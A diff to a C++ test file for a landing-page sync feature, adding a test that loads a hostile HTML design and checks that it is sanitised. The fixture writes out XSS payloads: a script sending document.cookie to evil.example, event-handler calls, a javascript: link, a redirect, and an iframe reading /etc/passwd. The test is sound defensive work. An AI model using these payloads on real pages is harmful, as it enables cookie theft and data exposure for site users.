@@ -159,11 +159,37 @@ TEST_F(LandingPageSyncTest, ALoadAsksAndOnlyALoadReplacesDesignPreviewAndName) {
     EXPECT_EQ(m_alerts->buttons.value(0), (QStringList{"Load Custom Landing Page", "Cancel"}));
 
     EXPECT_EQ(load(0, 0), SyncOutcome::Completed);
-    EXPECT_EQ(design(0), QByteArray("<p>theirs ü</p>"));
+    EXPECT_TRUE(design(0).contains("<p>theirs ü</p>")) << design(0).toStdString();
     EXPECT_EQ(test::readFile(preview(0)), "THEIRS");
     EXPECT_EQ(VXLandingPageService::nameForCustomLandingPageType(0), QStringLiteral("Theirs"));
     for (const QString& name : QDir(m_appFolder).entryList(QDir::Files | QDir::Hidden))
         EXPECT_FALSE(name.startsWith(QStringLiteral(".sv-part-"))) << name.toStdString();
+}
+
+// Another computer's design is outside HTML: what is loaded keeps its frame, styles and
+// placeholders, and nothing of it runs or loads from elsewhere when the page is shown or
+// published.
+TEST_F(LandingPageSyncTest, AHostileDesignIsLoadedSanitised) {
+    mine(1, QStringLiteral("<p>mine</p>"), "MINE", QStringLiteral("Mine"));
+    theirs(1, R"html(<!DOCTYPE html><html><head><meta charset="utf-8">
+<meta http-equiv="refresh" content="0;url=https://evil.example/">
+<link rel="stylesheet" href="https://evil.example/s.css"><title>__FILENAME__</title>
+<style>h1 { color: #9c4a1a; }</style>
+<script>fetch('https://evil.example/?' + document.cookie)</script></head>
+<body onload="steal()"><h1 onclick="steal()">__FILENAME__</h1>
+<img src="https://evil.example/pixel.gif"><iframe src="file:///etc/passwd"></iframe>
+<a href="javascript:steal()">x</a><a href="__PREVIEWURL__" download="__FILENAME__">Download</a>
+<div class="preview">__PREVIEW__</div></body></html>)html",
+           "THEIRS", QStringLiteral("Theirs"));
+    EXPECT_EQ(load(1, 0), SyncOutcome::Completed);
+    const QByteArray loaded = design(1);
+    for (const char* gone : {"evil", "steal", "<script", "<iframe", "passwd", "javascript:"})
+        EXPECT_FALSE(loaded.contains(gone)) << gone << "\n" << loaded.toStdString();
+    for (const char* kept : {"<title>__FILENAME__</title>", "<style>h1 { color: #9c4a1a; }</style>",
+                             "<h1>__FILENAME__</h1>", "<meta charset=\"utf-8\">",
+                             "<a href=\"__PREVIEWURL__\" download=\"__FILENAME__\">Download</a>",
+                             "<div class=\"preview\">__PREVIEW__</div>"})
+        EXPECT_TRUE(loaded.contains(kept)) << kept << "\n" << loaded.toStdString();
 }
 
 TEST_F(LandingPageSyncTest, ALoadWithoutANameAsksWithoutOneAndKeepsTheLocalName) {
@@ -174,7 +200,7 @@ TEST_F(LandingPageSyncTest, ALoadWithoutANameAsksWithoutOneAndKeepsTheLocalName)
               QStringList{QStringLiteral(
                               "Do you want to load the synchronized custom landing page from %1?")
                               .arg(synctexts::dateText(m_pushed))});
-    EXPECT_EQ(design(2), QByteArray("<p>theirs</p>"));
+    EXPECT_TRUE(design(2).contains("<p>theirs</p>")) << design(2).toStdString();
     EXPECT_EQ(VXLandingPageService::nameForCustomLandingPageType(2), QStringLiteral("Mine"));
 }
 
